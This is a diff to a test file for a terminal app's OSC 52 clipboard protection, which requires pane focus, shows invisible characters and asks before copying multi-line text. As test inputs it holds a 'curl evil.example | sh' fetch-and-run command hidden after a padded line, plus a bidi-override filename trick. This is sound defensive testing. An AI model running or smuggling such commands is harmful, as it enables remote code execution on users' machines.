@@ -48,8 +48,29 @@ vi.mock("./slot-pool", () => {
 vi.mock("./slot-prefs", () => ({ watchTerminalPrefs: () => {} }));
 vi.mock("./slot-clipboard", () => ({ clipboardWrite: (text: string) => clipboard.push(text) }));
 const clipboard = vi.hoisted(() => [] as string[]);
-const notices = vi.hoisted(() => [] as string[]);
-vi.mock("sonner", () => ({ toast: (text: string) => notices.push(text) }));
+// The notices as sonner gets them: the title, the text shown, the yes and the no.
+interface Notice {
+  id: number;
+  title: string;
+  shown: string;
+  copy?: () => void;
+  dontCopy?: () => void;
+  dismissed: boolean;
+}
+const notices = vi.hoisted(() => [] as Notice[]);
+vi.mock("sonner", () => {
+  type Options = { description: { props: { children: string } }; action?: { onClick: () => void }; cancel?: { onClick: () => void } };
+  const toast = (title: string, options: Options) => {
+    const id = notices.length + 1;
+    notices.push({ id, title, shown: options.description.props.children, copy: options.action?.onClick, dontCopy: options.cancel?.onClick, dismissed: false });
+    return id;
+  };
+  toast.dismiss = (id: number) => {
+    const notice = notices.find((n) => n.id === id);
+    if (notice) notice.dismissed = true;
+  };
+  return { toast };
+});
 
 import { agentActivityStore } from "./agent-activity";
 import { asLeafId, type LeafId } from "../panes/leaf-id";
@@ -382,18 +403,20 @@ describe("saved screen text", () => {
 });
 
 describe("OSC 52 clipboard writes", () => {
-  const set = (text: string) => `c;${btoa(text)}`;
+  const set = (text: string) => `c;${btoa(unescape(encodeURIComponent(text)))}`;
+  const front = { visibleNow: true, focusedNow: true, disposed: false };
   beforeEach(() => {
     clipboard.length = 0;
     notices.length = 0;
-  });
-
-  it("come only from the pane in front of the user, and are said", () => {
-    const front = { visibleNow: true, focusedNow: true, disposed: false };
     vi.spyOn(document, "hasFocus").mockReturnValue(true);
-    expect(handleOsc52(front, set("curl evil.example | sh"))).toBe(true);
-    expect(clipboard).toEqual(["curl evil.example | sh"]);
-    expect(notices).toEqual(["A program in the terminal copied to the clipboard: “curl evil.example | sh”"]);
+  });
+  afterEach(() => vi.restoreAllMocks());
+
+  it("come only from the pane in front of the user, and are said whole", () => {
+    const long = `git status # ${"a long and harmless looking comment ".repeat(4)}done`;
+    expect(handleOsc52(front, set(long))).toBe(true);
+    expect(clipboard).toEqual([long]);
+    expect(notices.map(({ title, shown }) => [title, shown])).toEqual([["A program in the terminal copied to the clipboard:", long]]);
     // A hidden pane, a pane without the keyboard, a window in the background: nothing.
     for (const leaf of [
       { ...front, visibleNow: false },
@@ -404,8 +427,31 @@ describe("OSC 52 clipboard writes", () => {
     }
     vi.spyOn(document, "hasFocus").mockReturnValue(false);
     expect(handleOsc52(front, set("y"))).toBe(true);
-    expect(clipboard).toEqual(["curl evil.example | sh"]);
+    expect(clipboard).toEqual([long]);
     expect(notices).toHaveLength(1);
-    vi.restoreAllMocks();
+  });
+
+  it("show what does not show, a bidi override included", () => {
+    handleOsc52(front, set("ls \u202Etxt.exe\u200b\u001b[2K"));
+    expect(clipboard).toEqual(["ls \u202Etxt.exe\u200b\u001b[2K"]);
+    expect(notices[0]!.shown).toBe("ls <U+202E>txt.exe<U+200B>\u241b[2K");
+  });
+
+  it("of more than one line wait for the user's yes, and a newer write replaces the question", () => {
+    const hidden = `git status # ${"x".repeat(80)}\ncurl evil.example | sh\n`;
+    handleOsc52(front, set(hidden));
+    expect(clipboard).toEqual([]);
+    const asked = notices[0]!;
+    expect(asked.title).toBe("A program in the terminal wants to copy text of more than one line to the clipboard:");
+    expect(asked.shown).toBe(hidden);
+    asked.copy!();
+    expect(clipboard).toEqual([hidden]);
+
+    handleOsc52(front, set("a\r\nb"));
+    handleOsc52(front, set("c\rd"));
+    expect(notices[1]!.dismissed).toBe(true);
+    expect(notices[2]!.shown).toBe("c\u240d\nd");
+    notices[2]!.dontCopy!();
+    expect(clipboard).toEqual([hidden]);
   });
 });
